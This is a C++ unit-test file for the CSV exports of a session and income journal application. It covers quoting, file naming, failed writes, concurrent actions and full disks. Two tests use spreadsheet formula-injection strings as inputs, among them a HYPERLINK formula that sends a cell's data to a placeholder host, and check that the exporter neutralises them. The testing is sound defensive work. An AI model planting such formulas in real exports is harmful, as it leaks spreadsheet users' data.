// Text exports: the header lines, the rows as shown, quoting, the file's
// form, the default name and folder, a file that cannot be written, and what
// may happen while an export writes its rows.
#include "core/messages.h"
#include "core/resources.h"
#include "core/settings.h"
#include "database/db_main.h"
#include "journals/exports.h"
#include "journals/flex_grid.h"
#include "journals/journal_hooks.h"
#include "journals/stats.h"
#include "journals_fixture.h"
#include "platform/default_printer.h"
#include "platform/sqlite_transaction.h"
#include "support/small_disk.h"
#include "support/tab_walk.h"

#include <QAction>
#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QPushButton>
#include <QRadioButton>
#include <QTabBar>
#include <QTimer>
#include <functional>

using namespace journals;

namespace {
class Exports : public JournalTest {
protected:
    void SetUp() override {
        JournalTest::SetUp();
        w->sessionTab->subInitSessions(false);
        QDir().mkpath(strLastExportPath);
        journalHooks().chooseSaveFile = [this](QWidget*, const QString& title, const QString& initial, const QString& filter) {
            offered << initial;
            titles << title;
            filters << filter;
            return choices.isEmpty() ? QString() : choices.takeFirst();
        };
    }
    QByteArray read(const QString& path) {
        QFile f(path);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    }
    QStringList lines(const QString& path) { return QString::fromUtf8(read(path)).split(QStringLiteral("\r\n")); }

    QStringList choices, offered, titles, filters;
};
}  // namespace

TEST(ExportFields, OnlyCellsThatWouldSplitAreQuoted) {
    EXPECT_EQ(csvField(QStringLiteral("01:30:00")), QStringLiteral("01:30:00"));
    EXPECT_EQ(csvField(QStringLiteral("News, today")), QStringLiteral("\"News, today\""));
    EXPECT_EQ(csvField(QStringLiteral("say \"hi\"")), QStringLiteral("\"say \"\"hi\"\"\""));
    EXPECT_EQ(csvField(QStringLiteral("two\nlines")), QStringLiteral("\"two\nlines\""));
    EXPECT_EQ(csvField(QString()), QString());
    EXPECT_EQ(defaultExportName(QStringLiteral("C:\\Exports\\"), QDate(2024, 1, 31), QStringLiteral("urls")),
              QStringLiteral("C:\\Exports\\20240131_korvex-urls.csv"));
    EXPECT_EQ(defaultExportName(QStringLiteral("/home/op/Desktop"), QDate(2024, 1, 31), QStringLiteral("sessions-stats")),
              QStringLiteral("/home/op/Desktop/20240131_korvex-sessions-stats.csv"));
}

TEST(ExportFields, OutsideTextThatASpreadsheetWouldRunIsWrittenAsText) {
    struct Case {
        const char* text;
        const char* written;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")", "'=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")"},
        {"+1+1", "'+1+1"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {"News = today", "News = today"},  // only the first character counts
        {" =1", " =1"},
        {"http://news.invalid/", "http://news.invalid/"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    for (const Case& c : cases)
        EXPECT_EQ(formulaSafe(QString::fromUtf8(c.text)), QString::fromUtf8(c.written)) << c.text;
}

TEST_F(Exports, SessionListFileHasTheHeaderThenEveryRowAsShown) {
    addSession(at(5, 9), hours(1), hours(0.5));
    addSession(at(5, 11), hours(1), hours(0.5), 0, 2, 100002, {}, QStringLiteral("PC, upstairs"));
    openSessionQuery(at(5), at(5));
    modStats::subFillSessionList();
    const QString path = env.root() + QStringLiteral("/reports/list.txt");
    QDir().mkpath(env.root() + QStringLiteral("/reports"));
    choices << path;
    modStats::subExportSessionList();

    EXPECT_TRUE(offered.value(0).endsWith(QStringLiteral("/20240320_korvex-การใช้บริการ.csv")));
    EXPECT_EQ(titles.value(0), QStringLiteral("Export displayed session list"));
    EXPECT_EQ(filters.value(0), QStringLiteral("csv file (comma separator) (*.csv)"));
    // The next export offers the folder just chosen.
    EXPECT_EQ(strLastExportPath, env.root() + QStringLiteral("/reports/"));

    const QByteArray bytes = read(path);
    EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF"));
    const QStringList l = lines(path);
    ASSERT_EQ(l.size(), 4 + 5 + 1);  // the last line ends too
    FlexGrid* g = w->session.fxgSession[3];
    EXPECT_EQ(l[0], QStringLiteral("RorizArur -Derava & Dovera,Session list export"));
    EXPECT_EQ(l[1], QStringLiteral("ตั้งแต่วันที่:,") + csvField(g->textMatrix(1, 0)));
    EXPECT_EQ(l[2], QStringLiteral("ถึงวันที่:,") + csvField(g->textMatrix(2, 0)));
    EXPECT_EQ(l[3], QString());
    EXPECT_EQ(l[4].split(u',').size(), 11);
    EXPECT_TRUE(l[6].contains(QStringLiteral(",\"PC, upstairs\",01:30:00,")));
    EXPECT_TRUE(l[7].startsWith(QStringLiteral("รวม (2รายการ),,,03:00:00")));
    EXPECT_EQ(l[9], QString());
}

TEST_F(Exports, EmptyViewsExportWithEmptyDatesAndCancelWritesNothing) {
    const QString urls = env.root() + QStringLiteral("/u.csv"), stats = env.root() + QStringLiteral("/s.csv");
    choices << urls << stats;
    modStats::subExportURLList();
    QStringList u = lines(urls);
    ASSERT_GE(u.size(), 6);
    EXPECT_EQ(u[1], QStringLiteral("ตั้งแต่วันที่:,"));
    EXPECT_EQ(u[2], QStringLiteral("ถึงวันที่:,"));
    EXPECT_EQ(u[5], QStringLiteral(",,,,"));

    modStats::subExportSessionStats();
    QStringList s = lines(stats);
    ASSERT_GE(s.size(), 6);
    EXPECT_EQ(s[2], QStringLiteral("ถึงวันที่:,"));
    EXPECT_EQ(env.presenter.boxes.size(), 0);

    const QString before = strLastExportPath;
    modStats::subExportSessionTimes();  // cancelled
    EXPECT_EQ(strLastExportPath, before);
}

TEST_F(Exports, AFileThatCannotBeOpenedAsksForAnotherOne) {
    const QString folder = env.root() + QStringLiteral("/taken");
    QDir().mkpath(folder + QStringLiteral("/x.csv"));  // a folder where the file would go
    choices << folder + QStringLiteral("/gone/x.csv") << folder + QStringLiteral("/x.csv") << folder + QStringLiteral("/y.csv");
    modStats::subExportURLList();
    ASSERT_EQ(env.presenter.count(48), 2);  // a folder that is not there, then a folder in the file's place
    EXPECT_TRUE(env.presenter.last()->text.contains(folder + QStringLiteral("/x.csv")));
    ASSERT_EQ(offered.size(), 3);
    EXPECT_TRUE(offered[2].startsWith(folder + QStringLiteral("/2024")));
    EXPECT_TRUE(offered[1].startsWith(QDir::homePath()));  // the folder chosen first is gone: home
    EXPECT_TRUE(QFile::exists(folder + QStringLiteral("/y.csv")));
}

TEST_F(Exports, IncomeAmountsLoseTheirBlanksAndTheLastDateSkipsTheClosingRows) {
    strMonetaryFormat = QStringLiteral("# ### ##0.#0");
    addIncome(at(5, 9), 2, 1234.5, hours(1));
    addIncome(at(5, 10), 2, 20, hours(1));
    w->incomeTab->subInitIncome();
    w->income.chkTypeIncome[3]->setChecked(false);  // without counter sales: an average row
    modStats::subFillIncome(at(5), at(5), QStringLiteral("2,4"));
    const QString path = env.root() + QStringLiteral("/i.csv");
    choices << path;
    modStats::subExportIncome();
    const QStringList l = lines(path);
    FlexGrid* g = w->income.fxgIncome;
    ASSERT_EQ(g->rows(), 5);  // two rows, total, average
    EXPECT_EQ(l[2], QStringLiteral("ถึงวันที่:,") + csvField(g->textMatrix(2, 0)));
    EXPECT_TRUE(l[5].contains(QStringLiteral(",1234.50,tariff,")));
    EXPECT_EQ(g->textMatrix(1, 1), QStringLiteral("1 234.50"));
}

namespace {
// An export lets the event loop run between slices of rows (here every few
// dozen rows); meanwhile nothing may change the grid it writes.
class ExportUnderWay : public Exports {
protected:
    void SetUp() override {
        Exports::SetUp();
        printed = env.root() + QStringLiteral("/printed");
        qputenv(printerlayer::kPdfPrinterVariable, printed.toUtf8());
        {
            sqlite::Transaction t(dbMain);
            for (int i = 0; i < 300; ++i) addIncome(at(19, 9) + i / 1440.0, 2, 10 + i, hours(1));
            t.commit();
        }
        w->incomeTab->subInitIncome();
        w->income.optIncomeFilter[8]->setChecked(true);  // yesterday
        w->income.cmdIncomeFilter->click();
        // The file as written with nothing else going on.
        choices << reference;
        w->income.cmdIncomeExport->click();
        addIncome(at(19, 20), 2, 5);  // a run that was not refused would list it
    }
    void TearDown() override {
        qunsetenv(printerlayer::kPdfPrinterVariable);
        Exports::TearDown();
    }
    // Runs `during` once from the event loop while the income export writes `path`.
    void exportIncomeWhile(const QString& path, const std::function<void()>& during) {
        choices << path;
        bool ran = false;
        QTimer::singleShot(0, [&] {
            ran = true;
            EXPECT_TRUE(exporting());
            during();
        });
        w->income.cmdIncomeExport->click();
        EXPECT_TRUE(ran);
        EXPECT_FALSE(exporting());
    }
    QStringList gridTexts(FlexGrid* g) const {
        QStringList texts;
        for (int r = 0; r < g->rows(); ++r)
            for (int c = 0; c < g->cols(); ++c) texts << g->textMatrix(r, c);
        return texts;
    }

    QString reference = env.root() + QStringLiteral("/reference.csv");
    QString printed;
};
}  // namespace

TEST_F(ExportUnderWay, RunsExportsPrintoutsAndTabSwitchesAreRefusedAndTheFileIsWhole) {
    const IncomeTabControls& c = w->income;
    const SessionTabControls& s = w->session;
    ASSERT_EQ(c.fxgIncome->rows(), 302);  // 300 rows and the total
    const QStringList before = gridTexts(c.fxgIncome);
    const QString path = env.root() + QStringLiteral("/income.csv");
    w->sessionTab->tbsSessionResultType_Click();  // as after a run: the session tab's export is on
    exportIncomeWhile(path, [&] {
        for (QPushButton* b : {c.cmdIncomeFilter, c.cmdIncomeExport, c.cmdIncomePrint}) EXPECT_FALSE(b->isEnabled());
        for (QAction* a : {c.mnuIncomeApply, c.mnuIncomeExport, c.mnuIncomePrint}) EXPECT_FALSE(a->isEnabled());
        w->incomeTab->cmdIncomeFilter_Click();
        w->incomeTab->mnuIncomeApply_Click();
        w->incomeTab->optIncomeFilter_DblClick(8);
        c.chkTypeIncome[3]->click();  // a type box does not bring the run back
        EXPECT_FALSE(c.cmdIncomeFilter->isEnabled());
        c.chkTypeIncome[3]->click();
        w->incomeTab->cmdIncomeExport_Click();
        w->incomeTab->cmdIncomePrint_Click();
        w->sessionTab->cmdSessionFilter_Click();
        w->sessionTab->cmdSessionExport_Click();
        w->sessionTab->cmdSessionPrint_Click();
        EXPECT_TRUE(exporting());
    });
    EXPECT_EQ(gridTexts(c.fxgIncome), before);
    EXPECT_EQ(read(path), read(reference));
    EXPECT_EQ(lines(path).size(), 4 + 302 + 1);  // the last line ends too
    EXPECT_EQ(offered.size(), 2);  // no other save dialog
    EXPECT_TRUE(QDir(printed).entryList({QStringLiteral("*.pdf")}).isEmpty());
    EXPECT_EQ(s.fxgSession[1]->rows(), 2);  // no session run either
    EXPECT_TRUE(env.presenter.boxes.isEmpty());
    // The commands come back as they were.
    for (QPushButton* b : {c.cmdIncomeFilter, c.cmdIncomeExport, c.cmdIncomePrint}) EXPECT_TRUE(b->isEnabled());
    for (QAction* a : {c.mnuIncomeApply, c.mnuIncomeExport, c.mnuIncomePrint}) EXPECT_TRUE(a->isEnabled());
}

TEST_F(ExportUnderWay, TheSessionTabKeepsItsCommandsOffThroughATabSwitch) {
    const SessionTabControls& s = w->session;
    for (int i = 0; i < 200; ++i) addSession(at(19, 8) + i / 1440.0, hours(0.5));
    s.optSessionFilter[8]->setChecked(true);
    s.cmdSessionFilter->click();
    ASSERT_EQ(s.fxgSession[3]->rows(), 203);
    s.tbsSessionResultType->setCurrentIndex(2);  // the session list
    w->sessionTab->tbsSessionResultType_Click();
    const QStringList incomeBefore = gridTexts(w->income.fxgIncome);
    const QString path = env.root() + QStringLiteral("/sessions.csv");
    choices << path;
    bool ran = false;
    QTimer::singleShot(0, [&] {
        ran = true;
        s.tbsSessionResultType->setCurrentIndex(3);
        w->sessionTab->tbsSessionResultType_Click();
        for (QPushButton* b : {s.cmdSessionFilter, s.cmdSessionExport, s.cmdSessionPrint}) EXPECT_FALSE(b->isEnabled());
        for (QAction* a : {s.mnuSessionApply, s.mnuSessionExport, s.mnuSessionPrint}) EXPECT_FALSE(a->isEnabled());
        w->incomeTab->cmdIncomeFilter_Click();
        w->sessionTab->cmdSessionFilter_Click();
    });
    s.cmdSessionExport->click();
    ASSERT_TRUE(ran);
    EXPECT_EQ(lines(path).size(), 4 + 203 + 1);  // the session list, though the URL tab is shown now
    EXPECT_EQ(gridTexts(w->income.fxgIncome), incomeBefore);
    EXPECT_EQ(s.fxgSession[3]->rows(), 203);
    EXPECT_TRUE(s.cmdSessionExport->isEnabled());
    EXPECT_TRUE(s.cmdSessionFilter->isEnabled());
}

TEST_F(ExportUnderWay, ASetUpOrTheProgramsEndLetsTheExportFinishFirst) {
    const IncomeTabControls& c = w->income;
    const QString path = env.root() + QStringLiteral("/income.csv");
    exportIncomeWhile(path, [&] {
        // What the shutdown does before the process ends.
        finishExport();
        EXPECT_EQ(read(path), read(reference));
    });
    EXPECT_EQ(read(path), read(reference));

    exportIncomeWhile(path, [&] {
        w->incomeTab->subInitIncome();  // as a log-off without the journal right does
        EXPECT_EQ(read(path), read(reference));  // written whole before the grid was cleared
        EXPECT_EQ(c.fxgIncome->rows(), 2);
    });
    // The set-up's states stay: nothing to export.
    EXPECT_EQ(c.fxgIncome->rows(), 2);
    EXPECT_FALSE(c.cmdIncomeExport->isEnabled());
    EXPECT_FALSE(c.mnuIncomePrint->isEnabled());
    EXPECT_TRUE(c.cmdIncomeFilter->isEnabled());
    EXPECT_TRUE(env.presenter.boxes.isEmpty());
}

TEST_F(Exports, WorkstationTextsAreWrittenAsTextTheProgramsAndOperatorsAsShown) {
    // Page titles, addresses and workstation names come from the workstations.
    const QString formula = QStringLiteral("=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")");
    dbMain.run(QStringLiteral("INSERT INTO urls (session_id, card_id, workstation_name, hWnd, date_stamp, title, url, client_login) "
                              "VALUES (1, 0, '@PC', 0, ?, ?, '-1+2', '-member')"),
               at(5, 10), formula);
    addSession(at(5, 9), hours(1), 0, 0, 2, 100001, {}, QStringLiteral("+PC-03"));
    openUrlQuery(at(5), at(5));
    openSessionQuery(at(5), at(5));
    modStats::subFillURLList();
    modStats::subFillSessionList();
    // The operator's own texts (a tariff's label) and the amounts the program
    // formats, negative ones too.
    strMonetaryFormat = QStringLiteral("# ### ##0.#0");
    addIncome(at(5, 9), 2, -5, hours(1));
    dbMain.run(QStringLiteral("UPDATE journ_income SET Label = '-10% promo'"));
    w->incomeTab->subInitIncome();
    modStats::subFillIncome(at(5), at(5), QStringLiteral("2,3,4"));

    const QString urls = env.root() + QStringLiteral("/u.csv"), list = env.root() + QStringLiteral("/l.csv"),
                  income = env.root() + QStringLiteral("/i.csv");
    choices << urls << list << income;
    modStats::subExportURLList();
    modStats::subExportSessionList();
    modStats::subExportIncome();

    const QStringList u = lines(urls);
    ASSERT_GE(u.size(), 6);
    const QStringList url = u[5].split(u',');
    ASSERT_EQ(url.size(), 5) << u[5].toStdString();  // nothing split
    EXPECT_EQ(url[1], QStringLiteral("'@PC"));
    EXPECT_EQ(url[2], QStringLiteral("-member"));  // a member login is the operator's
    EXPECT_EQ(url[3], QStringLiteral("\"'=HYPERLINK(\"\"http://x.invalid/\"\"&A2;\"\"Prize\"\")\""));
    EXPECT_EQ(url[4], QStringLiteral("'-1+2"));

    const QStringList l = lines(list);
    ASSERT_GE(l.size(), 6);
    EXPECT_EQ(l[5].split(u',').value(2), QStringLiteral("'+PC-03"));

    const QStringList i = lines(income);
    ASSERT_GE(i.size(), 6);
    const QStringList row = i[5].split(u',');
    EXPECT_EQ(row.value(1), QStringLiteral("-5.00"));
    EXPECT_EQ(row.value(2), QStringLiteral("-10% promo"));
    EXPECT_TRUE(i[6].contains(QStringLiteral(",-5.00,"))) << i[6].toStdString();  // the total
}

// A kill at any instant of an export leaves the former file of that name
// whole: the new one takes its place only when it is written whole, and it
// is readable by its owner only.
TEST_F(ExportUnderWay, TheFormerFileStaysUntilTheNewOneIsWholeAndOnlyTheOwnerReadsIt) {
    const QString path = env.root() + QStringLiteral("/income.csv");
    {
        QFile former(path);
        ASSERT_TRUE(former.open(QIODevice::WriteOnly));
        former.write("the former export\r\n");
    }
    exportIncomeWhile(path, [&] { EXPECT_EQ(read(path), QByteArray("the former export\r\n")); });
    EXPECT_EQ(read(path), read(reference));
    const auto others = QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther;
    EXPECT_EQ(QFileInfo(path).permissions() & others, QFileDevice::Permissions());
    EXPECT_EQ(QDir(env.root()).entryList({QStringLiteral("income.csv*")}, QDir::Files), QStringList{QStringLiteral("income.csv")});
}

// On a full disk the box says so, the former file stays as it was, nothing
// cut is left beside it, and the save dialog comes back for another place:
// whether the disk has no room for the rows or none for a new file at all.
TEST_F(ExportUnderWay, AFullDiskIsNamedAndLeavesTheFormerFileWhole) {
    for (const bool noEntries : {false, true}) {
        const QString folder = env.root() + (noEntries ? QStringLiteral("/stick2") : QStringLiteral("/stick"));
        SmallDisk disk(folder, "64k");
        if (!disk.mounted()) GTEST_SKIP() << disk.why().toStdString();
        const QString path = folder + QStringLiteral("/income.csv");
        {
            QFile former(path);
            ASSERT_TRUE(former.open(QIODevice::WriteOnly));
            former.write("the former export\r\n");
        }
        disk.fill();
        if (noEntries) disk.fillEntries();
        env.presenter.boxes.clear();
        offered.clear();
        choices << path;
        w->income.cmdIncomeExport->click();
        EXPECT_EQ(env.presenter.numbers(), QList<qint32>{93}) << noEntries;
        EXPECT_TRUE(env.presenter.last() && env.presenter.last()->text.contains(path)) << noEntries;
        EXPECT_EQ(offered.size(), 2) << noEntries;  // this export, and the dialog again (cancelled)
        EXPECT_EQ(read(path), QByteArray("the former export\r\n"));
        EXPECT_EQ(QDir(folder).entryList(QDir::Files), (QStringList{QStringLiteral("filler"), QStringLiteral("income.csv")}));
        EXPECT_FALSE(exporting());
        EXPECT_TRUE(w->income.cmdIncomeExport->isEnabled());
    }
}

// The save dialog the exports open (Qt's): Tab and Shift+Tab walk all its
// controls round in reading order, and its boxes are named after their
// labels. From its name box Tab went Save, Cancel, "Files of type" and back
// to Save for ever; "Look in" and "Files of type" were said by their choice.
TEST_F(Exports, TheSaveDialogIsWalkedByTabBothWaysAndNamesItsBoxes) {
    resetJournalHooks();
    QString chosen = QStringLiteral("unset");
    const QStringList faults = modalWindowFaults([&] {
        chosen = journalHooks().chooseSaveFile(nullptr, modFunctions::funLoadResString(10321),
                                               defaultExportName(strLastExportPath, QDate(2024, 1, 31), QStringLiteral("urls")),
                                               modFunctions::funLoadResString(10322) + QStringLiteral(" (*.csv)"));
    });
    EXPECT_TRUE(faults.isEmpty()) << faults.join(u'\n').toStdString();
    EXPECT_TRUE(chosen.isEmpty());  // closed as by Cancel
}
